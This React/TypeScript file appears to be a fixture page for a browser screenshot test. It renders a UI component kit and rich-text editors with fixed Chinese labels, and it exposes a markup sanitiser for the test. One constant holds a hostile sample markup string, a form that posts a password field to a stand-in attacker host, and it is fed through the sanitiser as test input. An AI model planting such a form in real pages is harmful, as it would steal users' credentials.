// Every piece of the kit and the widget layer on one page, for the browser test's screenshot.
import dayjs from 'dayjs';
import { StrictMode, useState, type ReactNode } from 'react';
import { createRoot } from 'react-dom/client';
import { Button, Checkbox, Dialog, Icon, Keyword, ListView, Quill, Spin, Tree, type QuillToolbar } from 'varnhold-ui';
import {
  DatePicker,
  DayAndHourPicker,
  Dropdown,
  HotKeyInput,
  Icon as FontIcon,
  Input,
  LocaleProvider,
  Message,
  Modal,
  ResizeContainer,
  type DayAndHour,
} from '../../../src/workbench/widgets';
import { toSafeHtml } from '../../../src/workbench/modal/safeHtml';

/**
 * Renders the kit and the widgets in titled sections on a single page, with fixed data so that the
 * browser test can expect exact texts. `Preview` holds the state that several pieces share, and
 * `RichText` wraps an editor together with a readout of what it reported. The sanitiser is put on
 * `window` before the first render, so the test can call it as soon as the page shows. This tree
 * is nested on three levels; its titles and their order are what the test compares, and its keys
 * are what the default selection refers to.
 */
const treeData = [
  {
    key: 'global',
    title: '全局变量',
    treeNodes: [
      { key: 'name', title: '客户名称' },
      { key: 'locked', title: '只读变量', disabled: true },
      { key: 'table', title: '订单表', treeNodes: [{ key: 'row', title: '当前行' }] },
    ],
  },
  { key: 'local', title: '局部变量', treeNodes: [{ key: 'count', title: '计数' }] },
];

/**
 * Children flow in a wrapping row, so a piece that needs the full width has to ask for it itself,
 * as the tree and the editors do with `width: '100%'`.
 */
function Section({ title, children }: { title: string; children: ReactNode }) {
  return (
    <section style={{ border: '1px solid #e5e5e5', borderRadius: 6, padding: 12, background: '#fff' }}>
      <h3 style={{ margin: '0 0 10px', fontSize: 14 }}>{title}</h3>
      <div style={{ display: 'flex', flexWrap: 'wrap', gap: 8, alignItems: 'center' }}>{children}</div>
    </section>
  );
}

/**
 * Kept outside the components so that the editor gets the same array at each render. Its single
 * group has just two buttons, and the table button is the one the test clicks to insert a table.
 */
const TABLE_TOOLBAR: QuillToolbar = [['bold', 'table']];
/** a description from outside, as a package or the cloud may hand it to an editor */
const OUTSIDE_MARKUP = '<p>外部说明</p><p><img src="https://cdn.example/a.png"></p><form action="https://evil.example/"><input type="password"></form>';

/** A controlled editor that takes back every markup it reports, as the forms do. */
function RichText({
  id,
  toolbar,
  initial = '<p>说明</p>',
  outsideMarkup,
}: {
  /**
   * Also the stem of two more test ids: `rich-text` gives `rich-text-markup` and
   * `rich-text-blurs`.
   */
  id: string;
  toolbar?: QuillToolbar;
  /**
   * Read only on the first render, as the starting value of the state; changing it later has no
   * effect.
   */
  initial?: string;
  /**
   * Handed on to the editor unchanged. This component does not apply it, so the readout shows
   * `initial` as given until the editor reports a change.
   */
  outsideMarkup?: (markup: string) => string;
}) {
  // The round trip under test: the editor reports markup, the state takes it, and the same text
  // goes back in as `value`.
  const [markup, setMarkup] = useState(initial);
  // Counted with an updater function, so two blurs in quick succession are both added.
  const [blurs, setBlurs] = useState(0);
  // The markup is rendered as text, not as elements, so the test reads the tags literally from
  // `textContent`.
  return (
    <div data-testid={id} style={{ width: '100%' }}>
      <Quill
        value={markup}
        onChange={setMarkup}
        onBlur={() => setBlurs((count) => count + 1)}
        toolbar={toolbar}
        style={{ height: 160 }}
        outsideMarkup={outsideMarkup}
      />
      <code data-testid={`${id}-markup`}>{markup}</code>
      <span data-testid={`${id}-blurs`}>{blurs}</span>
    </div>
  );
}

/**
 * Some pieces are shown in their open state without a click, namely the dropdown and the date
 * picker, so that the test and the screenshot find them ready. The calendar spans all three
 * columns and has a fixed height, which leaves room for the open panel. The date is fixed too, so
 * the month shown does not depend on the day of the run.
 */
function Preview() {
  // Drives only the kit dialog, whose close and OK handlers both set it back. The other two
  // dialogs are opened by calls and have no state here.
  const [dialog, setDialog] = useState(false);
  // Days of the month first, then hours; the picker shows this pair as 05日 - 20日 and 8点 - 18点.
  const [schedule, setSchedule] = useState<DayAndHour>([
    [5, 20],
    [8, 18],
  ]);
  // Goes from the search box through this state into each tree title, where `Keyword` marks the
  // matching part. It starts empty and does not filter: all the titles stay in the tree.
  const [search, setSearch] = useState('');
  return (
    <div style={{ display: 'grid', gridTemplateColumns: 'repeat(3, 1fr)', gap: 12, padding: 16, background: '#f5f6f8', fontFamily: 'sans-serif' }}>
      <Section title="按钮">
        <Button>取消</Button>
        <Button type="primary">不保存</Button>
        <Button type="emphasize">保存</Button>
        <Button type="emphasize" size="large" loading>
          运行中
        </Button>
        <Button size="small" percent={40}>
          安装
        </Button>
        <Button.Group defaultActiveKey="visual">
          <Button key="visual">可视化</Button>
          <Button key="source">源码</Button>
        </Button.Group>
      </Section>
      <Section title="图标与加载">
        {['close', 'check', 'TriangleBottom', 'TriangleRight', 'info', 'warning', 'error', 'success'].map((name) => (
          <Icon key={name} icon={name} style={{ fontSize: 20, color: '#1e6fff' }} />
        ))}
        <FontIcon name="icon-sousuo" size={20} title="搜索" />
        <FontIcon name="icon-shijian" size={20} />
        <Spin size="large" />
        <Spin />
        <Spin size="small" />
      </Section>
      <Section title="复选框">
        <Checkbox defaultChecked>记住密码</Checkbox>
        <Checkbox placement="left">左侧标签</Checkbox>
        <Checkbox disabled>不可用</Checkbox>
      </Section>
      <Section title="变量树">
        <div style={{ width: '100%' }}>
          <Input.SearchInput onSearch={setSearch} />
          <Tree treeData={treeData} expandAll defaultSelectedKeys={['name']} customTitleRender={(title) => <Keyword string={title} keyword={search} />} />
        </div>
      </Section>
      <Section title="分页列表">
        <ListView style={{ height: 120, width: '100%' }} total={30} onEndReached={(_page, done) => done()}>
          {Array.from({ length: 10 }, (_, index) => (
            <div key={index} style={{ padding: '4px 0', borderBottom: '1px solid #f0f0f0' }}>
              组件包 {index + 1}
            </div>
          ))}
        </ListView>
      </Section>
      <Section title="对话框">
        <Button data-testid="open-kit-dialog" onClick={() => setDialog(true)}>
          打开对话框
        </Button>
        <Button data-testid="open-confirm" onClick={() => Dialog.confirm.warning({ title: '提示', content: '当前工程已被修改，是否保存？' })}>
          状态对话框
        </Button>
        <Button
          data-testid="open-modal"
          onClick={() => Modal.confirm({ content: '确定删除选中的组件吗？', icon: 'icon-jingti', useEnter: true, useEsc: true })}
        >
          确认框
        </Button>
        <Button onClick={() => void Message.success('保存成功')}>提示消息</Button>
        <Dialog visible={dialog} title="工程设置" onClose={() => setDialog(false)} onOk={() => setDialog(false)}>
          工程名称：示例工程
        </Dialog>
      </Section>
      <Section title="下拉菜单">
        <Dropdown
          visible
          dispatch={() => {}}
          items={[
            { label: '新建工程', reduxAction: { type: 'tool-bar/newProject' } },
            { label: '导出工程', disable: true, bottomBorder: true },
            { label: '最近打开', subItems: [{ label: '示例工程' }] },
          ]}
        >
          <span>文件</span>
        </Dropdown>
      </Section>
      <Section title="日期与快捷键">
        <DayAndHourPicker value={schedule} onChange={setSchedule} />
        <HotKeyInput defaultValue="ctrl+shift+r" />
      </Section>
      <Section title="可调宽度">
        <div style={{ display: 'flex', height: 80, width: '100%', border: '1px dashed #ccc' }}>
          <ResizeContainer position="left" minSize={80} maxSize={240} style={{ width: 120, background: '#e8f0ff' }}>
            侧边栏
          </ResizeContainer>
          <div style={{ flex: 1, padding: 8 }}>工作区</div>
        </div>
      </Section>
      <div style={{ gridColumn: 'span 3', height: 380 }}>
        <Section title="日历">
          <DatePicker open defaultValue={dayjs('2026-03-18')} />
        </Section>
      </div>
      <Section title="富文本">
        <StrictMode>
          <RichText id="rich-text" />
          <RichText id="rich-table" toolbar={TABLE_TOOLBAR} />
          <RichText id="rich-outside" initial={OUTSIDE_MARKUP} outsideMarkup={(markup) => toSafeHtml(markup, 'html')} />
        </StrictMode>
      </Section>
    </div>
  );
}

// the browser test runs the sanitiser of outside markup on its own table
Object.assign(window, { __toSafeHtml: toSafeHtml });

// The provider wraps the whole preview, so the widgets inside share one locale; the test expects
// the calendar in Chinese. The page must contain an element with the id `root`, since the `!` only
// silences the type checker.
createRoot(document.getElementById('root')!).render(
  <LocaleProvider>
    <Preview />
  </LocaleProvider>,
);
